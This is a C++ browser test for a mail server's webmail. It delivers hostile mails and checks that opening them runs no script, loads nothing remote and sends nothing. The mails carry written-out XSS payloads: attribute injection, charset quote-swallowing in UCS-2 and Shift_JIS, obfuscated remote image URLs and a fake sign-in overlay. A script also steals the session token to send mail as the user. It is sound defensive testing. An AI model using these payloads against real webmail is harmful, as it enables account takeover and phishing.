// Hostile mail opened in webmail, in headless chromium on the running mail server: mail
// built to attack its reader is delivered to alice through the server's own SMTP and
// opened by her, with an attacking site (another web server on a loopback port, ATTACK in
// the mails) and Postfix's smtp-sink as the next hop for mail to other hosts. For every
// kind of attack, opening the mail opens no dialog, reaches nothing of the attacking
// site, sends nothing in her name (nothing at the sink, nothing in Sent Items), and the
// page's own buttons still work:
//   - a plain-text link whose quotes would add attributes to the link (autofocus and a
//     handler) is a plain link;
//   - HTML in UCS-2, and HTML whose double-byte lead byte (Shift_JIS, KS C 5601, EUC-JP)
//     takes the quote after it into a character, shows with its markup made safe;
//   - pictures of the sender's host written the ways a browser still reads as remote
//     ("//host", white space before, any case, references, backslashes) load nothing,
//     and the page names a policy that loads nothing from another host;
//   - the mail's HTML is no part of the page, but shown in a sandboxed frame: a fixed box
//     of the mail does not cover the page, and fields named as the page's own
//     ("submit", "acomp") do not break its form;
//   - a part's Content-Location (a double quote) changes nothing of the page: an
//     attachment named as attributes with a handler stays a name, and the page holds no
//     handler and runs its own scripts from its files, nothing refused by its policy.
#include <gtest/gtest.h>
#include <signal.h>

#include <string>
#include <vector>

#include "mailserver/application/mail_server_app.h"
#include "mailserver/application/testing/attacking_site.h"
#include "mailserver/application/testing/program_mailboxes.h"
#include "mailserver/application/testing/program_users.h"
#include "mailserver/application/testing/smtp_sink_peer.h"
#include "shared/application/testing/program_lifecycle_checks.h"
#include "shared/application/testing/program_under_test.h"
#include "shared/base/strings/str.h"
#include "shared/base/testing/sanitizer_slowdown.h"
#include "shared/net/socket/testing/peer_process.h"
#include "shared/platform/testing/run_program.h"
#include "shared/platform/testing/scoped_test_folder.h"
#include "shared/web/interface/testing/selenium_chromium.h"

namespace {

// args: the web UI's base URL, the attacking site's port, the number of mails. Prints
// for every mail (by subject) what opening it did, then what reached the attacking site.
constexpr char kOpenEverySteps[] = R"PY(
import urllib.request
from selenium.common.exceptions import NoAlertPresentException, TimeoutException, UnexpectedAlertPresentException
base, attackPort, expected = args[0], int(args[1]), int(args[2])
attacker, reached = start_attacking_site(attackPort)

def replaced(element):
    def check(_):
        try:
            element.is_enabled()
            return False
        except UnexpectedAlertPresentException:
            raise
        except WebDriverException:
            return True
    return check

def act(component, action, parameter, seconds=60):
    page = unhindered(lambda: driver.find_element(By.TAG_NAME, "html"))
    unhindered(lambda: driver.execute_script("%s(arguments[0], arguments[1])" % component, action, parameter))
    unhindered(lambda: WebDriverWait(driver, seconds).until(replaced(page)))
    settle()

driver.get(base + "/webmail/")
login("alice", "alice-Pw1")
def listed():
    return {link.text: link.get_attribute("data-prm") for link in driver.find_elements(By.CSS_SELECTOR, "#webmaillist .elsu a")}
WebDriverWait(driver, 60, poll_frequency=0.5).until(lambda d: d.refresh() or len(listed()) >= expected)
cookie = "secureid=" + driver.get_cookie("secureid")["value"]
policy = urllib.request.urlopen(urllib.request.Request(base + "/webmail/", headers={"Cookie": cookie})).headers["Content-Security-Policy"]
print("page policy=%s" % policy)

for subject, uid in sorted(listed().items()):
    noted = len(dialogs)
    act("wmel", "se", uid)
    # What of the mail the page itself holds: handlers, autofocus, elements of the mail.
    handlers = driver.execute_script("""let found = 0;
        for (const element of document.querySelectorAll("#emlcontent *"))
            for (const attribute of element.attributes)
                if (attribute.name.startsWith("on") || attribute.name == "autofocus") found++;
        return found;""")
    inPage = driver.execute_script("return document.querySelectorAll('[data-mail]').length")
    corner = driver.execute_script("const e = document.elementFromPoint(3, 3); return e && e.closest('[data-mail]') ? 'mail' : 'page'")
    links = [link.get_attribute("href") for link in driver.find_elements(By.CSS_SELECTOR, "#emlcontent a")]
    frames = driver.find_elements(By.CSS_SELECTOR, "#emlcontent iframe")
    shown = "no frame"
    if frames:
        driver.switch_to.frame(frames[0])
        shown = driver.execute_script("""return Array.from(document.querySelectorAll("[data-mail]"), element =>
            element.tagName + (Array.from(element.attributes).some(a => a.name.startsWith("on")) ? " with handler" : "")).join(",")""")
        driver.switch_to.default_content()
    print("%s=dialogs=%r handlers=%d in page=%d corner=%s sandbox=%r framed=%s links=%r" % (
        subject, dialogs[noted:], handlers, inPage, corner, frames[0].get_attribute("sandbox") if frames else None,
        shown, links))
    # The page as a whole: no handler or autofocus anywhere, its own scripts there (from
    # its files), its attachment names whole, nothing its policy had to refuse.
    page = driver.execute_script("""let handlers = 0;
        for (const element of document.querySelectorAll("*"))
            for (const attribute of element.attributes)
                if (attribute.name.startsWith("on") || attribute.name == "autofocus") handlers++;
        return [handlers, typeof wmev == "function" && typeof wmMoveTicked == "function",
                Array.from(document.querySelectorAll("#emlattachments a[title]"), link => link.title)];""")
    refused = [entry["message"] for entry in driver.get_log("browser") if "Content Security Policy" in entry["message"]]
    print("%s page=handlers=%d scripts=%s attachments=%r refused=%r" % (subject, page[0], page[1], page[2], refused[:2]))
    # The page's own buttons still work: Reply opens the compose form.
    try:
        act("wmev", "eml", "rply", 15)
        print("%s reply=%s" % (subject, bool(driver.find_elements(By.ID, "content"))))
    except TimeoutException:
        print("%s reply=False" % subject)

# A request the test makes itself comes last to the attacking site.
urllib.request.urlopen("http://127.0.0.1:%d/done" % attackPort).read()
WebDriverWait(driver, 20).until(lambda d: "/done" in reached)
print("attacker reached=%r" % sorted(reached))
print("dialogs=%r" % dialogs)
attacker.shutdown()
)PY";

std::string Base64Lines(const std::string& bytes) {
  CStr text;
  text.SetBytes(static_cast<int32_t>(bytes.size()), bytes.data());
  text.Base64Encode(true);
  return text.GetTextOrEmpty();
}

std::string Utf16Le(const std::string& ascii) {
  std::string wide;
  for (const char c : ascii) wide += std::string{c, '\0'};
  return wide;
}

// What a script of the mail would do in the page: show a dialog, report to the
// attacking site, send mail in alice's name through the page's own form.
std::string Script(const std::string& name) {
  return "alert('" + name + "');document.createElement('img').src='http://127.0.0.1:ATTACK/" + name + "'";
}
constexpr char kSendScript[] =
    ";var t=document.querySelector('[name=secureid]').value;var post=function(fields){var b=new URLSearchParams(fields);"
    "b.set('secureid',t);b.set('acomp','wmev');b.set('act','eml');return fetch('/webmail/',{method:'POST',body:b})};"
    "post({prm:'new'}).then(function(){return post({prm:'send',frmfrom:'alice@example.test',"
    "frmto:'mallory@outside.test',frmsubj:'sent by the mail',frmcont:'x'})})";

class WebMailHostileMailBrowserTest : public ::testing::Test {
 protected:
  // A mail to alice of one part, its body (ATTACK: the attacking site's port; in UCS-2
  // too) base64-encoded.
  std::string SinglePart(const std::string& subject, const std::string& type, std::string body) const {
    return "From: Mallory <mallory@outside.test>\r\nTo: alice@example.test\r\nSubject: " + subject +
           "\r\nMIME-Version: 1.0\r\nContent-Type: " + type + "\r\nContent-Transfer-Encoding: base64\r\n\r\n" +
           Base64Lines(Attacking(body));
  }
  // ATTACK (also in UCS-2) as the attacking site's port.
  std::string Attacking(std::string text) const {
    const std::string port = std::to_string(attackPort);
    for (const std::string& placeholder : {std::string("ATTACK"), Utf16Le("ATTACK")}) {
      const std::string value = placeholder.size() == 6 ? port : Utf16Le(port);
      for (size_t at = text.find(placeholder); at != std::string::npos; at = text.find(placeholder, at)) {
        text.replace(at, placeholder.size(), value);
      }
    }
    return text;
  }

  // Starts the program serving example.test with alice's mailbox and the sink as the
  // next hop for outside.test, hands each mail to its SMTP server, lets alice open every one, stops the program. The script's output, or
  // empty when something failed.
  std::string OpenAsAlice(const std::vector<std::string>& mails) {
    if (!program.IsReady() || !AddUserWithMailbox(program, "alice", "alice-Pw1")) return "";
    if (!sink.Start("127.0.0.1", 0)) return "";
    std::string settings = program.AdminSettings();
    settings.insert(settings.find("[SMTPServer]\r\n") + 14, "domains=example.test\r\n");
    settings += "[SMTPSender]\r\ndomainroutes=outside.test:127.0.0.1:" + std::to_string(sink.Port()) + "\r\n";
    if (!WriteTestFile(program.Path("brindlowtarlen.cfg"), settings) || program.Start() <= 0 ||
        !program.WaitForLog("Starting processing", kProgramStartTimeoutMs)) {
      return "";
    }
    for (size_t number = 0; number < mails.size(); number++) {
      const std::string& mail = mails[number];
      const std::string path = stage.Join("mail" + std::to_string(number) + ".eml");
      if (!WriteTestFile(path, mail)) return "";
      const ProgramRun sent =
          RunProgram({"swaks", "--server", "127.0.0.1", "--port", std::to_string(program.SMTPPort()), "--helo",
                      "outside.test", "--from", "mallory@outside.test", "--to", "alice@example.test", "--data", path,
                      "--timeout", "20"},
                     60000);
      EXPECT_EQ(sent.exitCode, 0) << sent.output << sent.errors;
    }
    std::string output;
    const bool ran = RunSeleniumSteps(std::string(kAttackingSiteSteps) + kPageDialogSteps + kOpenEverySteps,
                                      {"http://127.0.0.1:" + std::to_string(program.WebUIPort()),
                                       std::to_string(attackPort), std::to_string(mails.size())},
                                      &output);
    program.Signal(SIGTERM);
    ChildExit exit;
    EXPECT_TRUE(program.WaitForExit(&exit, 30000));
    EXPECT_TRUE(ran) << output << program.LogText();
    return "\n" + output;
  }

  // Nothing was sent in alice's name: the sink took nothing, Sent Items holds nothing.
  void ExpectNothingSent() {
    EXPECT_TRUE(sink.Transactions().empty());
    CProgramMailRoot mailboxes(program);
    EXPECT_TRUE(mailboxes.MessageIds("alice@example.test", kWebMailSentName).empty());
  }

  const int attackPort = FreeLoopbackPort();
  ProgramUnderTest program{QZV_BRINDLOWTARLEN_PATH, kMailServerProductName};
  ScopedTestFolder stage;
  SmtpSinkPeer sink{stage.Join("sink")};
};

TEST_F(WebMailHostileMailBrowserTest, APlainTextLinkGainsNoAttributesOfTheMail) {
  const std::string output = OpenAsAlice({SinglePart(
      "Link", "text/plain; charset=us-ascii", "See http://x.test/\"autofocus=\"1\"onfocus=\"alert('link')\"\r\n")});
  EXPECT_EQ(SeleniumOutputLine(output, "Link"),
            "dialogs=[] handlers=0 in page=0 corner=page sandbox=None framed=no frame "
            "links=['http://x.test/']")
      << output;
  EXPECT_EQ(SeleniumOutputLine(output, "attacker reached"), "['/done']") << output;
  EXPECT_EQ(SeleniumOutputLine(output, "dialogs"), "[]");
  ExpectNothingSent();
}

TEST_F(WebMailHostileMailBrowserTest, HtmlInWideOrDoubleByteCharsetsIsMadeSafeAsThePageReadsIt) {
  const std::string image = "<img data-mail=1 src=x onerror=";
  const auto dbcs = [&](const char* lead, const std::string& name) {
    return std::string("<p title=\"") + lead + "\" id=\">" + image + Script(name) + ">\">";
  };
  const std::string wide = image + "\"" + Script("ucs2") + kSendScript + "\">";
  const std::string output = OpenAsAlice({
      SinglePart("Wide", "text/html; charset=ISO-10646-UCS-2", Utf16Le(wide)),
      SinglePart("Wide named UCS2", "text/html; charset=UCS2", "\xFF\xFE" + Utf16Le(wide)),
      SinglePart("Shift_JIS", "text/html; charset=Shift_JIS", dbcs("\x82", "sjis")),
      SinglePart("KS_C_5601-1987", "text/html; charset=KS_C_5601-1987", dbcs("\xB0", "ksc")),
      SinglePart("EUC-JP", "text/html; charset=EUC-JP", dbcs("\xA1\x81", "eucjp")),
  });
  for (const char* subject : {"Wide", "Wide named UCS2", "Shift_JIS", "KS_C_5601-1987", "EUC-JP"}) {
    // The picture is there, without its handler.
    EXPECT_EQ(SeleniumOutputLine(output, subject),
              "dialogs=[] handlers=0 in page=0 corner=page sandbox='' framed=IMG links=[]")
        << subject << output;
  }
  EXPECT_EQ(SeleniumOutputLine(output, "attacker reached"), "['/done']") << output;
  EXPECT_EQ(SeleniumOutputLine(output, "dialogs"), "[]");
  ExpectNothingSent();
}

TEST_F(WebMailHostileMailBrowserTest, PicturesOfTheSendersHostLoadNothingWhateverTheirSpelling) {
  std::string html = "<html><body><p data-mail=1>Read receipt</p>";
  int number = 0;
  for (const char* source :
       {"//127.0.0.1:ATTACK/", " http://127.0.0.1:ATTACK/", "\nhttp://127.0.0.1:ATTACK/", "HTTP://127.0.0.1:ATTACK/",
        "hTTp://127.0.0.1:ATTACK/", "&#104;ttp://127.0.0.1:ATTACK/", "http:&#x2F;/127.0.0.1:ATTACK/",
        "http:\\\\127.0.0.1:ATTACK\\", "/\\127.0.0.1:ATTACK/"}) {
    html += std::string("<img src=\"") + source + "picture" + std::to_string(++number) + ".gif\">";
  }
  html += "<table background=\"http:\\\\127.0.0.1:ATTACK\\table.gif\"><tr><td>t</td></tr></table></body></html>";
  const std::string output = OpenAsAlice({SinglePart("Pictures", "text/html; charset=us-ascii", html)});
  EXPECT_EQ(SeleniumOutputLine(output, "Pictures"),
            "dialogs=[] handlers=0 in page=0 corner=page sandbox='' framed=P links=[]")
      << output;
  EXPECT_EQ(SeleniumOutputLine(output, "attacker reached"), "['/done']") << output;
  // The page itself loads nothing from another host either.
  const std::string policy = SeleniumOutputLine(output, "page policy");
  EXPECT_NE(policy.find("default-src 'self'"), std::string::npos) << policy;
  EXPECT_NE(policy.find("img-src 'self' data:"), std::string::npos) << policy;
  ExpectNothingSent();
}

TEST_F(WebMailHostileMailBrowserTest, TheMailsHtmlStaysOutOfThePageAndItsForm) {
  const std::string output = OpenAsAlice({SinglePart(
      "Session", "text/html; charset=us-ascii",
      "<html><body><div data-mail=1 style=\"position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;"
      "background:#fff\"><p>Session expired, sign in again</p><input data-mail=1 type=password name=QZV_PASS></div>"
      "<input data-mail=1 name=submit value=x><input data-mail=1 name=acomp value=x></body></html>")});
  EXPECT_EQ(SeleniumOutputLine(output, "Session"),
            "dialogs=[] handlers=0 in page=0 corner=page sandbox='' framed=DIV,INPUT,INPUT,INPUT links=[]")
      << output;
  EXPECT_EQ(SeleniumOutputLine(output, "Session reply"), "True") << output;
  EXPECT_EQ(SeleniumOutputLine(output, "attacker reached"), "['/done']") << output;
  ExpectNothingSent();
}

// A plain mail with two attachments: the first named as attributes with a handler, the
// second with a Content-Location that is a double quote. Its location names nothing of
// the page: the page's quotes stay, the name stays a name, and the page runs only its
// own scripts from its files.
TEST_F(WebMailHostileMailBrowserTest, AContentLocationNamesNothingOfThePage) {
  const std::string name = "x autofocus tabindex=1 onfocus=" + Script("located") + " y.txt";
  const std::string mail = Attacking(
      "From: Mallory <mallory@outside.test>\r\nTo: alice@example.test\r\nSubject: Located\r\nMIME-Version: 1.0\r\n"
      "Content-Type: multipart/mixed; boundary=\"b\"\r\n\r\n--b\r\nContent-Type: text/plain\r\n\r\nhi\r\n"
      "--b\r\nContent-Type: text/plain\r\nContent-Disposition: attachment; filename=\"" + name + "\"\r\n\r\none\r\n"
      "--b\r\nContent-Type: text/plain\r\nContent-Location: \"\r\nContent-Disposition: attachment; "
      "filename=\"second.txt\"\r\n\r\ntwo\r\n--b--\r\n");
  const std::string output = OpenAsAlice({mail});
  EXPECT_EQ(SeleniumOutputLine(output, "Located"),
            "dialogs=[] handlers=0 in page=0 corner=page sandbox=None framed=no frame links=[]")
      << output;
  EXPECT_EQ(SeleniumOutputLine(output, "Located page"),
            "handlers=0 scripts=True attachments=[\"" + Attacking(name) + "\", 'second.txt'] refused=[]")
      << output;
  EXPECT_EQ(SeleniumOutputLine(output, "Located reply"), "True") << output;
  EXPECT_EQ(SeleniumOutputLine(output, "attacker reached"), "['/done']") << output;
  EXPECT_EQ(SeleniumOutputLine(output, "dialogs"), "[]");
  const std::string policy = SeleniumOutputLine(output, "page policy");
  EXPECT_NE(policy.find("script-src 'self';"), std::string::npos) << policy;
  EXPECT_EQ(policy.find("unsafe-inline'; style"), std::string::npos) << policy;
  ExpectNothingSent();
}

}  // namespace
